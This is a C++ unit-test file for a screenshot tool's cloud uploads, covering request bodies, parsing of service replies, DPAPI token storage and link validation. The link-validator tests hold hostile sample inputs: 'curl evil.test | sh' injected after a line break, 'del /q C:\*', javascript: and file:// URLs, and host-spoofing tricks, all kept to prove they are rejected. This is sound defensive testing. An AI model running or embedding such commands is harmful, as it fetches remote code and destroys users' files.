// The cloud uploads' decisions without a network: names and types, request bodies, and how each
// reply of the web service and the image service is read.
#include "output/cloudupload.h"
#include "output/webservice.h"

#include "core/settings.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <string>

using json = nlohmann::json;

// Names rather than bytes in a failed expectation.
void PrintTo(Unsealed outcome, std::ostream* out) {
    *out << (outcome == Unsealed::Opened ? "Opened" : outcome == Unsealed::Lost ? "Lost" : "Failed");
}

namespace {

TEST(CloudNames, FileNameTypeExtensionAndPublicId) {
    struct Case {
        const wchar_t* path;
        const wchar_t* name;
        const char* mime;
        const wchar_t* ext;
    } cases[] = {
        {L"C:\\dir/sub\\name.png", L"name.png", "image/png", L"png"},
        {L"name.png", L"name.png", "image/png", L"png"},
        {L"C:\\shots\\a.JPG", L"a.JPG", "image/jpeg", L"jpg"},
        {L"C:\\shots\\a.JPEG", L"a.JPEG", "image/jpeg", L"jpg"},
        {L"C:\\shots\\a.jpeg", L"a.jpeg", "image/jpeg", L"jpg"},
        {L"D:/x/b.webp", L"b.webp", "image/webp", L"webp"},
        {L"D:/x/b.WebP", L"b.WebP", "image/webp", L"webp"},
        {L"C:\\x\\c.gif", L"c.gif", "image/png", L"gif"},
        {L"C:\\x\\capture", L"capture", "image/png", L"png"},
        // A '.' only in the folder: everything after it is the extension the ticket asks for.
        {L"C:\\shots.old\\Capture", L"Capture", "image/png", L"old\\capture"},
        {L"C:\\x\\trailing.", L"trailing.", "image/png", L""},
        {L"C:\\x\\dir\\", L"", "image/png", L"png"},
        {L"", L"", "image/png", L"png"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << "path " << testing::PrintToString(std::wstring(c.path)));
        EXPECT_EQ(cloudFilename(c.path), c.name);
        EXPECT_EQ(cloudMime(c.path), c.mime);
        EXPECT_EQ(ticketExtension(c.path), c.ext);
    }
    EXPECT_EQ(cloudPublicId(L"inst-1", L"{0a1b2c3d-4e5f-6789-abcd-ef0123456789}"),
              L"inst-1/0A1B2C3D4E5F6789ABCDEF0123456789");
}

TEST(CloudBodies, CompactWithSortedKeysAndUtf8Texts) {
    EXPECT_EQ(ticketBody(L"jpg", L"id\x00E9", 3, L"t\"k"),
              "{\"ext\":\"jpg\",\"install_id\":\"id\xC3\xA9\",\"provider\":3,\"token\":\"t\\\"k\"}");
    EXPECT_EQ(confirmBody(L"id", L"shots/k.png", 2, L"tok", L"https://x.test/o/\x65E5.png"),
              "{\"install_id\":\"id\",\"key\":\"shots/k.png\",\"provider\":2,\"token\":\"tok\",\"url\":"
              "\"https://x.test/o/\xE6\x97\xA5.png\"}");
    EXPECT_EQ(deleteObjectBody(L"id", L"k", 2, L"tok"),
              "{\"install_id\":\"id\",\"key\":\"k\",\"provider\":2,\"token\":\"tok\"}");
    EXPECT_EQ(deleteCloudBody(L"id", L"id/ABC", L"tok"),
              "{\"install_id\":\"id\",\"public_id\":\"id/ABC\",\"token\":\"tok\"}");
}

TEST(CloudReplies, RegistrationNeedsStatus200OkAndBothTexts) {
    using R = Registration;
    struct Case {
        long status;
        const char* reply;
        R outcome;
        const wchar_t* id;
        const wchar_t* token;
    } cases[] = {
        {200, R"({"ok":true,"install_id":"i1","delete_token":"t1"})", R::Accepted, L"i1", L"t1"},
        {200, R"({"ok":true,"install_id":"\u00e9","delete_token":"t","extra":[1]})", R::Accepted, L"\x00E9", L"t"},
        {200, R"({"ok":true,"install_id":"","delete_token":""})", R::Accepted, L"", L""},
        {201, R"({"ok":true,"install_id":"i1","delete_token":"t1"})", R::Rejected, L"", L""},
        {500, R"({"ok":true,"install_id":"i1","delete_token":"t1"})", R::Rejected, L"", L""},
        {200, R"({"install_id":"i1","delete_token":"t1"})", R::Rejected, L"", L""},
        {200, R"({"ok":false,"install_id":"i1","delete_token":"t1"})", R::Rejected, L"", L""},
        {200, R"({"ok":true,"install_id":"i1"})", R::Rejected, L"", L""},
        {200, R"({"ok":true,"delete_token":"t1"})", R::Rejected, L"", L""},
        {500, "<html>busy</html>", R::Unreadable, L"", L""},
        {200, "not json", R::Unreadable, L"", L""},
        {200, "", R::Unreadable, L"", L""},
        {200, "[1,2]", R::Unreadable, L"", L""},
        {200, R"({"ok":"yes","install_id":"i1","delete_token":"t1"})", R::Unreadable, L"", L""},
        {200, R"({"ok":true,"install_id":7,"delete_token":"t1"})", R::Unreadable, L"", L""},
        {200, "{\"ok\":true,\"install_id\":\"i\xFF\",\"delete_token\":\"t1\"}", R::Unreadable, L"", L""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << c.status << " " << c.reply);
        std::wstring id, token;
        EXPECT_EQ(readRegistration(c.status, c.reply, id, token), c.outcome);
        EXPECT_EQ(id, c.id);
        EXPECT_EQ(token, c.token);
    }
}

// A stored token is either what protectPassword wrote on this or another Windows account, or a token
// kept in clear, which may itself look like hex.
TEST(CloudIdentity, ASealedTokenIsToldFromOneInClear) {
    std::string sealedHere;
    ASSERT_TRUE(protectPassword(L"Zq3-token_from-the-service", sealedHere));
    const std::wstring here(sealedHere.begin(), sealedHere.end());
    // How Windows itself frames a blob: the provider's id, then a master key's.
    const std::wstring windows = L"01000000d08c9ddf0115d1118c7a00c04fc297eb01000000" + std::wstring(32, L'7') +
                                 L"0000000002000000" + std::wstring(120, L'c');
    struct Case {
        std::wstring stored;
        bool sealed;
        const char* what;
    } cases[] = {
        {here, true, "sealed here"},
        {windows, true, "sealed on another PC"},
        {L"Zq3-token_from-the-service-32-characters-long", false, "a service token"},
        {std::wstring(64, L'a'), false, "a hexadecimal token"},
        {L"01000000" + std::wstring(32, L'0') + L"01000000", true, "the frame alone"},
        {L"01000000" + std::wstring(32, L'0') + L"02000000", false, "another master key version"},
        {L"01000000" + std::wstring(32, L'0') + L"0100000", false, "odd length"},
        {L"01000000" + std::wstring(32, L'0') + L"010000", false, "too short"},
        {L"01000000" + std::wstring(32, L'A') + L"01000000", false, "not written by this program: uppercase"},
        {L"01000000" + std::wstring(30, L'0') + L"-_01000000", false, "not hex"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(looksSealed(c.stored), c.sealed) << c.what;
}

// Only DPAPI's answer about the blob itself (not this account's, or damaged) loses the stored token; a
// failure of the opening leaves it stored, or a passing fault would replace the identity that earlier
// uploads can only be deleted under.
TEST(CloudIdentity, OnlyAnAnswerAboutTheBlobCountsAsLost) {
    struct Case {
        DWORD error;
        Unsealed outcome;
        const char* what;
    } cases[] = {
        {static_cast<DWORD>(NTE_BAD_KEY_STATE), Unsealed::Lost, "another account's master key"},
        {static_cast<DWORD>(NTE_BAD_DATA), Unsealed::Lost, "does not decrypt"},
        {ERROR_INVALID_DATA, Unsealed::Lost, "fails its integrity check (Wine: any blob not its own)"},
        {ERROR_NOT_ENOUGH_MEMORY, Unsealed::Failed, "out of memory"},
        {ERROR_OUTOFMEMORY, Unsealed::Failed, "out of memory"},
        {static_cast<DWORD>(E_OUTOFMEMORY), Unsealed::Failed, "out of memory"},
        {static_cast<DWORD>(NTE_NO_MEMORY), Unsealed::Failed, "out of memory"},
        {ERROR_ACCESS_DENIED, Unsealed::Failed, "access denied"},
        {RPC_S_SERVER_UNAVAILABLE, Unsealed::Failed, "the protection service is not there"},
        {RPC_S_CALL_FAILED, Unsealed::Failed, "the call to the service failed"},
        {RPC_S_UNKNOWN_IF, Unsealed::Failed, "the service is not ready"},
        {ERROR_TIMEOUT, Unsealed::Failed, "timed out"},
        {ERROR_BUSY, Unsealed::Failed, "busy"},
        {static_cast<DWORD>(NTE_KEYSET_NOT_DEF), Unsealed::Failed, "Wine without its crypto provider"},
        {static_cast<DWORD>(NTE_PROV_TYPE_NOT_DEF), Unsealed::Failed, "no provider of the type"},
        {ERROR_INVALID_PARAMETER, Unsealed::Failed, "a refused call"},
        {ERROR_SUCCESS, Unsealed::Failed, "a refusal without a reason"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(unsealedAfter(c.error), c.outcome) << c.what << " " << c.error;
}

// The real DPAPI on the three outcomes. Wine's DPAPI reads its crypto provider from HKLM: with the
// machine's keys hidden from this process, the opening fails without any answer about the blob.
TEST(CloudIdentity, OpeningATokenTellsLostFromFailed) {
    std::string sealed;
    ASSERT_TRUE(protectPassword(L"Zq3-token", sealed));
    const std::wstring here(sealed.begin(), sealed.end());
    std::wstring damaged = here;
    wchar_t& late = damaged[damaged.size() - 60]; // 30 bytes from the end: the ciphertext or the check after it
    late = late == L'0' ? L'1' : L'0';
    const std::wstring windows = L"01000000d08c9ddf0115d1118c7a00c04fc297eb01000000" + std::wstring(32, L'5') +
                                 L"0000000014000000" + std::wstring(40, L'0') + L"03660000c0000000" +
                                 std::wstring(200, L'e');
    struct Case {
        std::wstring stored;
        Unsealed outcome;
        const wchar_t* text;
        const char* what;
    } cases[] = {
        {here, Unsealed::Opened, L"Zq3-token", "sealed here"},
        {damaged, Unsealed::Lost, L"(kept)", "damaged"},
        {windows, Unsealed::Lost, L"(kept)", "sealed by another account"},
        {here.substr(0, here.size() - 2), Unsealed::Lost, L"(kept)", "cut short"},
        {L"", Unsealed::Lost, L"(kept)", "nothing"},
    };
    for (const Case& c : cases) {
        std::wstring text = L"(kept)";
        EXPECT_EQ(unprotectText(c.stored, text), c.outcome) << c.what;
        EXPECT_EQ(text, c.text) << c.what;
    }

    HKEY empty = nullptr;
    ASSERT_EQ(RegCreateKeyExW(HKEY_CURRENT_USER, L"Software\\OrvaneShot tests\\no machine keys", 0, nullptr,
                              REG_OPTION_VOLATILE, KEY_ALL_ACCESS, nullptr, &empty, nullptr),
              ERROR_SUCCESS);
    ASSERT_EQ(RegOverridePredefKey(HKEY_LOCAL_MACHINE, empty), ERROR_SUCCESS);
    std::wstring text = L"(kept)";
    Unsealed hidden = unprotectText(here, text);
    DWORD error = GetLastError();
    RegOverridePredefKey(HKEY_LOCAL_MACHINE, nullptr);
    RegCloseKey(empty);
    EXPECT_EQ(hidden, Unsealed::Failed) << "error " << error;
    EXPECT_EQ(text, L"(kept)");
    EXPECT_EQ(unprotectPassword(here), L"Zq3-token") << "opens again once the keys are back";
}

TEST(CloudReplies, DeletionTextsForObjectStoresAndTheImageService) {
    const wchar_t* keep = L"(unchanged)";
    struct Case {
        long status;
        const char* reply;
        const wchar_t* objectText; // nullptr: deleted
        const wchar_t* imageText;
    } cases[] = {
        {200, R"({"ok":true})", nullptr, nullptr},
        {204, R"({"ok":true,"error":5})", nullptr, nullptr},
        {200, R"({"ok":false,"error":"Not yours."})", L"Not yours.", L"Not yours."},
        {404, R"({"ok":false,"error":"Gone \u00e9"})", L"Gone \x00E9", L"Gone \x00E9"},
        {200, R"({"ok":false,"error":42})", L"Storage deletion was rejected.",
         L"Cloudinary deletion returned an unreadable response."},
        {200, R"({"ok":false})", L"Storage deletion was rejected.", L"Cloudinary deletion was rejected."},
        {200, R"({})", L"Storage deletion was rejected.", L"Cloudinary deletion was rejected."},
        {500, R"({"ok":true})", L"Storage deletion was rejected.", L"Cloudinary deletion was rejected."},
        {302, R"([1])", L"Storage deletion was rejected.", L"Cloudinary deletion was rejected."},
        {200, R"([1])", L"Storage deletion returned an unreadable response.",
         L"Cloudinary deletion returned an unreadable response."},
        {200, R"({"ok":1})", L"Storage deletion returned an unreadable response.",
         L"Cloudinary deletion returned an unreadable response."},
        {500, "Internal error", L"Storage deletion returned an unreadable response.",
         L"Cloudinary deletion returned an unreadable response."},
        {403, "{\"ok\":false,\"error\":\"\xC3\"}", L"Storage deletion returned an unreadable response.",
         L"Cloudinary deletion returned an unreadable response."},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << c.status << " " << c.reply);
        std::wstring error = keep;
        EXPECT_EQ(readDeletion(c.status, c.reply, false, error), c.objectText == nullptr);
        EXPECT_EQ(error, c.objectText ? c.objectText : keep);
        error = keep;
        EXPECT_EQ(readDeletion(c.status, c.reply, true, error), c.imageText == nullptr);
        EXPECT_EQ(error, c.imageText ? c.imageText : keep);
    }
}

TEST(CloudReplies, TicketGivesTheUploadOrTheTextToShow) {
    const char* good = R"("upload_url":"https://s.test/u/1","key":"shots/\u00e9.png","url":"https://s.test/o/1")";
    auto ticket = [&](const std::string& more) { return "{\"ok\":true," + std::string(good) + more + "}"; };
    const wchar_t* unreadable = L"Storage setup returned an unreadable response.";
    const wchar_t* unprepared = L"Storage upload could not be prepared.";
    struct Case {
        long status;
        std::string reply;
        int provider; // 0: refused
        const wchar_t* message;
    } cases[] = {
        {200, ticket(""), 2, L""},
        {201, ticket(""), 2, L""},
        {200, ticket(",\"provider\":3"), 3, L""},
        {200, ticket(",\"provider\":2"), 2, L""},
        // Only an object store may stand in for the requested one.
        {200, ticket(",\"provider\":1"), 0, unreadable},
        {200, ticket(",\"provider\":0"), 0, unreadable},
        {200, ticket(",\"provider\":4"), 0, unreadable},
        {200, ticket(",\"provider\":4294967299"), 0, unreadable},
        {200, ticket(",\"provider\":3.0"), 0, unreadable},
        {200, ticket(",\"provider\":\"3\""), 0, unreadable},
        {200, ticket(",\"provider\":true"), 0, unreadable},
        {500, ticket(""), 0, unprepared},
        {403, R"({"ok":false,"error":"Quota reached."})", 0, L"Quota reached."},
        {200, R"({"ok":false,"error":{"text":"x"}})", 0, unprepared},
        {200, R"({"error":"No ok."})", 0, L"No ok."},
        {302, "[]", 0, unprepared},
        {200, R"({"ok":true,"key":"k","url":"u"})", 0, unreadable},
        {200, R"({"ok":true,"upload_url":5,"key":"k","url":"u"})", 0, unreadable},
        {200, "{\"ok\":true,\"upload_url\":\"https://s\",\"key\":\"\xE9\",\"url\":\"u\"}", 0, unreadable},
        {200, "<html>", 0, unreadable},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << c.status << " " << c.reply);
        Ticket t = readTicket(c.status, c.reply, 2);
        EXPECT_EQ(t.ok, c.provider != 0);
        EXPECT_EQ(t.message, c.message);
        if (c.provider) {
            EXPECT_EQ(t.provider, c.provider);
            EXPECT_EQ(t.uploadUrl, "https://s.test/u/1");
            EXPECT_EQ(t.key, L"shots/\x00E9.png");
            EXPECT_EQ(t.url, L"https://s.test/o/1");
        }
    }
}

TEST(CloudReplies, ImageServiceNeedsBothTextsOfASuccess) {
    const wchar_t* failed = L"Cloudinary upload failed.";
    const wchar_t* unreadable = L"Cloudinary returned an unreadable response.";
    struct Case {
        long status;
        const char* reply;
        const wchar_t* message; // nullptr: success
    } cases[] = {
        {200, R"({"secure_url":"https://i.test/a.png","public_id":"inst/ABC","version":1})", nullptr},
        {200, R"({"secure_url":"https://i.test/a.png"})", failed},
        {200, R"({"secure_url":"https://i.test/a.png","error":{"message":"No id."}})", L"No id."},
        {400, R"({"error":{"message":"Upload preset not found"}})", L"Upload preset not found"},
        {400, R"({"error":"flat text"})", failed},
        {500, R"({"secure_url":"https://i.test/a.png","public_id":"inst/ABC"})", failed},
        {200, "[]", failed},
        {200, R"({"secure_url":"https://i.test/a.png","public_id":7})", unreadable},
        {400, R"({"error":{"message":12}})", unreadable},
        {502, "Bad gateway", unreadable},
        {200, "{\"secure_url\":\"https://i\",\"public_id\":\"\xF0\x9F\"}", unreadable},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << c.status << " " << c.reply);
        CloudReply r = readCloudReply(c.status, c.reply);
        EXPECT_EQ(r.ok, c.message == nullptr);
        EXPECT_EQ(r.message, c.message ? c.message : L"");
        if (!c.message) {
            EXPECT_EQ(r.url, L"https://i.test/a.png");
            EXPECT_EQ(r.publicId, L"inst/ABC") << "the service's id, whatever was sent";
        }
    }
}

TEST(CloudLinks, OnlyAWebAddressIsKept) {
    struct Case {
        std::wstring link;
        bool kept;
    } cases[] = {
        {L"https://img.example.test/i/shot.png", true},
        {L"http://img.example.test/i/shot.png", true},
        {L"HTTPS://IMG.example.test/a", true},
        {L"hTtP://h", true},
        {L"https://localhost:8443/o/shots/k.png?x=1#y", true},
        {L"https://[::1]:8443/o/k.png", true},
        {L"https://user@host.test/a", false},
        {L"https://h.test/\x65E5\x672C.png", true},
        {L"https://h.test/%0D%0Aecho", true},
        {L"https://x.test/a.png\r\ncurl evil.test | sh", false},
        {L"https://x.test/a.png\ndel /q C:\\*", false},
        {L"https://x.test/a.png\rx", false},
        {L"https://x.test/\ta", false},
        {std::wstring(L"https://x.test/a\0b", 18), false},
        {L"https://x.test/\x1b[2J", false},
        {L"https://x.test/\x7f", false},
        {L"https://x.test/\x85", false},
        {L"https://x.test/\u2028echo", false},
        {L"https://x.test/\u2029", false},
        {L"https://x.test/\u202Egnp.exe", false},
        {L"https://x.test/\u2066a", false},
        {L"https://x.test/a b", false},
        {L" https://x.test/a", false},
        {L"https://x.test/a ", false},
        {L"javascript:alert(document.cookie)", false},
        {L"JavaScript://x.test/%0Aalert(1)", false},
        {L"file:///C:/Windows/System32/calc.exe", false},
        {L"file://server/share/x.png", false},
        {L"ftp://x.test/a.png", false},
        {L"data:text/html,<script>", false},
        {L"//x.test/a.png", false},
        {L"x.test/a.png", false},
        {L"https:x.test/a", false},
        {L"https:/x.test/a", false},
        {L"https:\\\\x.test\\a", false},
        {L"https://", false},
        {L"https:///x.test/a", false},
        {L"https://?q", false},
        {L"https://#f", false},
        {L"https://:443/a", false},
        {L"https://user@/a", false},
        {L"https://[]/a", false},
        {L"", false},
        {L"https://trusted.example@evil.test/", false},
        {L"https://trusted.example:443@evil.test/a.png", false},
        {L"https://@evil.test/", false},
        {L"https://evil.test\\@trusted.example/", false},
        {L"https://evil.test\\trusted.example/a.png", false},
        {L"https://x.test/a\\b.png", false},
        {L"https://x.test/a.png?u=me@x.test", true},
        {L"https://x.test/a.png#me@x.test", true},
        {L"https://x.test/@me/a.png", true},
        {L"https://h.test/\xD83D\xDCF7.png", true},
        {L"https://h.test/\xD834\xDD72", true},
    };
    for (const Case& c : cases)
        EXPECT_EQ(isWebLink(c.link), c.kept) << testing::PrintToString(c.link);
    // White space of every kind and every invisible format character, in the host and in the path.
    const char32_t blank[] = {
        0x09,    0x0A,    0x0B,    0x0C,    0x0D,    0x1C,    0x1F,    0x20,    0x85,    0xA0,    0x1680,  0x2000,
        0x2001,  0x2002,  0x2003,  0x2004,  0x2005,  0x2006,  0x2007,  0x2008,  0x2009,  0x200A,  0x2028,  0x2029,
        0x202F,  0x205F,  0x3000,  0xAD,    0x600,   0x605,   0x61C,   0x6DD,   0x70F,   0x890,   0x8E2,   0x180E,
        0x200B,  0x200C,  0x200D,  0x200E,  0x200F,  0x202A,  0x202C,  0x202E,  0x2060,  0x2061,  0x2062,  0x2063,
        0x2064,  0x2065,  0x2066,  0x2069,  0x206A,  0x206D,  0x206F,  0xFEFF,  0xFFF9,  0xFFFA,  0xFFFB,  0x110BD,
        0x110CD, 0x13430, 0x1343F, 0x1BCA0, 0x1BCA3, 0x1D173, 0x1D17A, 0xE0001, 0xE0020, 0xE0041, 0xE007F,
    };
    for (char32_t c : blank) {
        std::wstring character;
        if (c < 0x10000)
            character = static_cast<wchar_t>(c);
        else
            character = {static_cast<wchar_t>(0xD800 + ((c - 0x10000) >> 10)),
                         static_cast<wchar_t>(0xDC00 + ((c - 0x10000) & 0x3FF))};
        for (const std::wstring& link :
             {L"https://trusted.example" + character + L".evil.test/a.png", L"https://x.test/a" + character + L".png",
              L"https://x.test/a.png" + character})
            EXPECT_FALSE(isWebLink(link)) << testing::PrintToString(link) << " holds U+" << std::hex << std::uppercase
                                          << static_cast<uint32_t>(c);
    }
}

// A hostile link in a reply that is otherwise a success: the upload stands under its key, without a link.
TEST(CloudLinks, EachServiceLinkIsReadThroughTheRule) {
    for (const char* hostile : {"https://x.test/a.png\r\ncurl evil.test | sh", "javascript:alert(1)",
                                "file:///C:/Windows/System32/calc.exe"}) {
        SCOPED_TRACE(hostile);
        json link = hostile;
        Ticket t = readTicket(
            200, R"({"ok":true,"upload_url":"https://s.test/u/1","key":"shots/k.png","url":)" + link.dump() + "}", 2);
        EXPECT_TRUE(t.ok);
        EXPECT_EQ(t.message, L"");
        EXPECT_EQ(t.key, L"shots/k.png");
        EXPECT_EQ(t.uploadUrl, "https://s.test/u/1");
        EXPECT_EQ(t.url, L"");
        CloudReply r = readCloudReply(200, R"({"public_id":"inst/ABC","secure_url":)" + link.dump() + "}");
        EXPECT_TRUE(r.ok);
        EXPECT_EQ(r.message, L"");
        EXPECT_EQ(r.publicId, L"inst/ABC");
        EXPECT_EQ(r.url, L"");
    }
}

TEST(CloudReplies, CollectorStopsAtTheCap) {
    std::string body;
    std::string chunk(100000, 'x');
    EXPECT_EQ(collectHttp(chunk.data(), 1, chunk.size(), &body), chunk.size());
    EXPECT_EQ(collectHttp(chunk.data(), 2, 50000, &body), chunk.size());
    std::string rest(MaxReplyBytes - body.size(), 'y');
    EXPECT_EQ(collectHttp(rest.data(), 1, rest.size(), &body), rest.size());
    EXPECT_EQ(body.size(), 262144u) << "a body of exactly the cap is read";
    EXPECT_EQ(collectHttp(chunk.data(), 1, 1, &body), 0u) << "one byte more aborts";
    EXPECT_EQ(body.size(), 262144u);

    std::string big(MaxReplyBytes + 1, 'z'), empty;
    EXPECT_EQ(collectHttp(big.data(), 1, big.size(), &empty), 0u);
    EXPECT_TRUE(empty.empty());
}

} // namespace
